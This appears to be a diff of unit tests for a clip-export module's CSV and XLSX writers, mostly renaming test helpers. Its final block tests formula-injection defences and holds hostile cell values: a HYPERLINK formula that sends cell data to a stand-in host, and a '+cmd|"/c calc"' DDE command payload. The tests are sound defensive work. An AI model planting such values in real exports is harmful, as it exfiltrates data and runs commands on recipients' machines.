@@ -3,7 +3,7 @@
 import * as XLSX from '@e965/xlsx';
 import { describe, expect, test } from 'vitest';
 import { buildCSV, buildExportRows, buildXLSX, csvField, SHEET_COLUMNS } from '../../src/delivery/index.js';
-import { batchSettings, testClip } from './clips.js';
+import { curatedClip, testBatchSettings } from '../../src/testing/clip-records.js';
 
 const HEADER_LINE = SHEET_COLUMNS.join(',');
 
@@ -28,7 +28,7 @@ describe('CSV', () => {
   });
 
   test('two clips give three lines joined by CR LF, a byte-order mark first and no break at the end', () => {
-    const csv = buildCSV([testClip(), testClip({ footageName: 'tram_climb' })], batchSettings());
+    const csv = buildCSV([curatedClip(), curatedClip({ footageName: 'tram_climb' })], testBatchSettings());
     expect(csv.startsWith('\uFEFF')).toBe(true);
     expect(csv.endsWith('\r\n')).toBe(false);
     const lines = csv.slice(1).split('\r\n');
@@ -42,20 +42,20 @@ describe('CSV', () => {
   });
 
   test('a description with a comma is quoted and a title with a double quote has it doubled', () => {
-    const clip = testClip({ description: 'Boats, nets and gulls', title: 'The "Tagus" at dawn', editorial: true });
-    const line = buildCSV([clip], batchSettings()).split('\r\n')[1]!;
+    const clip = curatedClip({ description: 'Boats, nets and gulls', title: 'The "Tagus" at dawn', editorial: true });
+    const line = buildCSV([clip], testBatchSettings()).split('\r\n')[1]!;
     expect(line).toContain(',"Boats, nets and gulls",');
     expect(line).toContain(',"The ""Tagus"" at dawn",');
     expect(line).toContain(',TRUE,');
   });
 
   test('a title with a line break stays inside one quoted field', () => {
-    const csv = buildCSV([testClip({ title: 'Harbour\r\nat sunrise' })], batchSettings());
+    const csv = buildCSV([curatedClip({ title: 'Harbour\r\nat sunrise' })], testBatchSettings());
     expect(csv).toContain(',"Harbour\r\nat sunrise",');
   });
 
   test('an empty batch is the header line alone', () => {
-    expect(buildCSV([], batchSettings())).toBe(`\uFEFF${HEADER_LINE}`);
+    expect(buildCSV([], testBatchSettings())).toBe(`\uFEFF${HEADER_LINE}`);
   });
 });
 
@@ -64,10 +64,10 @@ describe('XLSX', () => {
 
   test('one sheet named "Clips": the header row, then every value with its cell type', async () => {
     const clips = [
-      testClip({ description: 'Boats, nets and "gulls"' }),
-      testClip({ editorial: true, footageName: 'tram_climb', editorialCaption: 'Trams climb the hill.', editorialDate: '2024-03-08' }),
+      curatedClip({ description: 'Boats, nets and "gulls"' }),
+      curatedClip({ editorial: true, footageName: 'tram_climb', editorialCaption: 'Trams climb the hill.', editorialDate: '2024-03-08' }),
     ];
-    const settings = batchSettings({ editorialCity: 'Lisbon', editorialCountry: 'Portugal' });
+    const settings = testBatchSettings({ editorialCity: 'Lisbon', editorialCountry: 'Portugal' });
     const bytes = await buildXLSX(clips, settings);
     expect(bytes).toBeInstanceOf(Uint8Array);
     const { names, sheet } = readBack(bytes);
@@ -97,7 +97,7 @@ describe('XLSX', () => {
   });
 
   test('text that looks like a number or a date stays text', async () => {
-    const { sheet } = readBack(await buildXLSX([testClip({ title: 'SUM(A1:A2)', category: '00123', description: '2024-03-09' })], batchSettings()));
+    const { sheet } = readBack(await buildXLSX([curatedClip({ title: 'SUM(A1:A2)', category: '00123', description: '2024-03-09' })], testBatchSettings()));
     expect(sheet.L2).toMatchObject({ t: 's', v: 'SUM(A1:A2)' });
     expect(sheet.L2.f).toBeUndefined();
     expect(sheet.D2).toMatchObject({ t: 's', v: '00123' });
@@ -105,14 +105,14 @@ describe('XLSX', () => {
   });
 
   test('an empty batch is the header row alone', async () => {
-    const { sheet } = readBack(await buildXLSX([], batchSettings()));
+    const { sheet } = readBack(await buildXLSX([], testBatchSettings()));
     expect(sheet['!ref']).toBe('A1:N1');
   });
 });
 
 describe('cells that a spreadsheet would run as formulas', () => {
   const HYPERLINK = '=HYPERLINK("http://example.test/?"&A2,"Details")';
-  const hostile = testClip({
+  const hostile = curatedClip({
     title: HYPERLINK,
     description: '+cmd|"/c calc"!A1 and more',
     keywords: ['-2+3', '@SUM(1)', 'harbour'],
@@ -122,7 +122,7 @@ describe('cells that a spreadsheet would run as formulas', () => {
     editorialCity: '=Lisbon',
     footageName: '=harbour',
   });
-  const settings = batchSettings({ batchName: '@batch', shootingCountry: '-Portugal' });
+  const settings = testBatchSettings({ batchName: '@batch', shootingCountry: '-Portugal' });
 
   test('no text cell starts with =, +, -, @, a tab or a carriage return, in the rows of both formats', async () => {
     const [row] = buildExportRows([hostile], settings);
